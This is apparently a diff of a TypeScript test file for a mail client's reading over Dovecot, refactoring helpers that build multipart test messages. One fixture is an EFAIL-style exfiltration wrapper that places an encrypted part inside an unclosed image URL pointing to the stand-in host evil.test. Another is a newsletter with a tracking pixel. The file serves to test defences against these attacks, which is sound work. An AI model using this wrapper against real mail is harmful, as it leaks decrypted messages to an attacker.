@@ -39,55 +39,27 @@ function encryptedTo(recipient: IssuedCert, entity: string): string {
 
 const HTML_ENTITY = `Content-Type: text/html; charset=utf-8\r\nContent-Transfer-Encoding: 8bit\r\n\r\n<p>${SECRET}</p>\r\n`;
 
+/** A multipart/mixed message of the given parts (each its header lines, a blank line and its body). */
+function mixed(from: string, subject: string, parts: string[]): string {
+  const b = 'part-boundary';
+  const head = [headers(from, subject), 'MIME-Version: 1.0', `Content-Type: multipart/mixed; boundary="${b}"`, ''];
+  return [...head, ...parts.flatMap((p) => [`--${b}`, p]), `--${b}--`, ''].join('\r\n');
+}
+
+const html = (body: string) => `Content-Type: text/html; charset=utf-8\r\n\r\n${body}`;
+
+/** An encrypted part between two HTML parts that open and close an image address around it. */
 function efail(envelope: string): string {
-  const b = 'efail-boundary';
-  return [
-    headers('Bob <bob@example.test>', 'efail'),
-    'MIME-Version: 1.0',
-    `Content-Type: multipart/mixed; boundary="${b}"`,
-    '',
-    `--${b}`,
-    'Content-Type: text/html; charset=utf-8',
-    '',
-    '<img src="https://evil.test/x?',
-    `--${b}`,
-    envelope,
-    `--${b}`,
-    'Content-Type: text/html; charset=utf-8',
-    '',
-    '">',
-    `--${b}--`,
-    '',
-  ].join('\r\n');
+  return mixed('Bob <bob@example.test>', 'efail', [html('<img src="https://evil.test/x?'), envelope, html('">')]);
 }
 
 function tracked(subject: string): string {
-  const b = 'rel-boundary';
   const png = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex').toString('base64');
-  return [
-    headers('Shop <news@shop.test>', subject),
-    'MIME-Version: 1.0',
-    `Content-Type: multipart/mixed; boundary="${b}"`,
-    '',
-    `--${b}`,
-    'Content-Type: text/html; charset=utf-8',
-    '',
-    `<p>Скидки</p><img src="${TRACKER}"><img src="cid:logo@shop">`,
-    `--${b}`,
-    'Content-Type: image/png',
-    'Content-ID: <logo@shop>',
-    'Content-Disposition: inline',
-    'Content-Transfer-Encoding: base64',
-    '',
-    png,
-    `--${b}`,
-    'Content-Type: text/plain; name="price.txt"',
-    'Content-Disposition: attachment; filename="price.txt"',
-    '',
-    'цены',
-    `--${b}--`,
-    '',
-  ].join('\r\n');
+  return mixed('Shop <news@shop.test>', subject, [
+    html(`<p>Скидки</p><img src="${TRACKER}"><img src="cid:logo@shop">`),
+    `Content-Type: image/png\r\nContent-ID: <logo@shop>\r\nContent-Disposition: inline\r\nContent-Transfer-Encoding: base64\r\n\r\n${png}`,
+    'Content-Type: text/plain; name="price.txt"\r\nContent-Disposition: attachment; filename="price.txt"\r\n\r\nцены',
+  ]);
 }
 
 test('reading over Dovecot: signatures bound to the sender, decryption kept off disk, EFAIL wrapper, remote images', { skip }, async (t) => {
